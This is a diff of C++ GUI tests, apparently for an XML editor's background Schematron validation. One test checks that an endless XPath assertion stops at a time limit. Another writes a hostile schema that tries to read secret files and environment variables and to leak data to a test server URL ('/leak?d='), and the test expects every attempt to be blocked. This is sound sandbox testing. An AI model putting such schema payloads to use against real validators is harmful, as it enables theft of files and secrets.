@@ -107,7 +107,8 @@ TEST_F(BackgroundChecksDisplay, AnEndlessSchematronAssertionEndsAtTheLimitWhileT
   WriteTimeLimit(6);
   WriteDocument("endless.sch",
                 "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule "
-                "context='/*'><assert test=\"every $i in 1 to 100000000000 satisfies string($i) ne 'x'\">never"
+                "context='/*'><assert test=\"every $i in 1 to 1000000, $j in 1 to 1000000 satisfies string($i + $j) ne "
+                "'x'\">never"
                 "</assert></rule></pattern></schema>\n");
   const auto File = WriteDocument("endless.xml",
                                   "<?xml-model href='endless.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>"
@@ -155,27 +156,25 @@ TEST_F(BackgroundChecksDisplay, ASchematronNamedByTheDocumentReadsNothingOutside
   std::ofstream(Root / "secret" / "secret.txt") << "S3cret";
   std::ofstream(Root / "secret" / "secret.xml") << "<s>S3cret</s>";
   WriteDocument("beside.txt", "a lookup beside the document");
-  WriteDocument(
-      "hostile.sch",
-      "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule context='/*'>"
-      "<assert test=\"unparsed-text-available('beside.txt')\">beside</assert>"
-      "<assert test=\"not(unparsed-text-available('" +
-          Secret + "'))\">text</assert><assert test=\"not(doc-available('" + SecretXML +
-          "'))\">doc</assert><assert test=\"empty(environment-variable('HOME'))\">environment</assert>"
-          "<assert test=\"empty(available-environment-variables())\">environment names</assert>"
-          "<assert test=\"not(doc-available(concat('" +
-          Server.URL("/leak?d=") +
-          "', encode-for-uri(string(unparsed-text-available('beside.txt'))))))\">server</assert>"
-          "</rule></pattern></schema>\n");
+  WriteDocument("hostile.sch",
+                "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule context='/*'>"
+                "<assert test=\"unparsed-text-available('beside.txt')\">beside</assert>"
+                "<assert test=\"not(unparsed-text-available('" +
+                    Secret + "'))\">text</assert><assert test=\"not(doc-available('" + SecretXML +
+                    "'))\">doc</assert><assert test=\"empty(environment-variable('HOME'))\">environment</assert>"
+                    "<assert test=\"empty(available-environment-variables())\">environment names</assert>"
+                    "<assert test=\"not(doc-available(concat('" +
+                    Server.URL("/leak?d=") +
+                    "', encode-for-uri(string(unparsed-text-available('beside.txt'))))))\">server</assert>"
+                    "</rule></pattern></schema>\n");
   const auto File = WriteDocument(
       "hostile.xml", "<?xml-model href='hostile.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>\n<r/>\n");
   Start(File);
   const xcb_window_t W = DocumentWindow(File);
   ASSERT_NE(W, 0u) << "the document window did not appear";
   Focus(W);
-  const TyGrab G = GrabUntil(W, 90s, [](const TyGrab& G) {
-    return IconPixels(G, ValidIconColor) > 20 || IconPixels(G, ErrorIconColor) > 20;
-  });
+  const TyGrab G = GrabUntil(
+      W, 90s, [](const TyGrab& G) { return IconPixels(G, ValidIconColor) > 20 || IconPixels(G, ErrorIconColor) > 20; });
   Keep(G, "background-hostile");
   EXPECT_GT(IconPixels(G, ValidIconColor), 20) << "an assertion failed: the schema reached what it asked for";
   EXPECT_EQ(IconPixels(G, ErrorIconColor), 0);
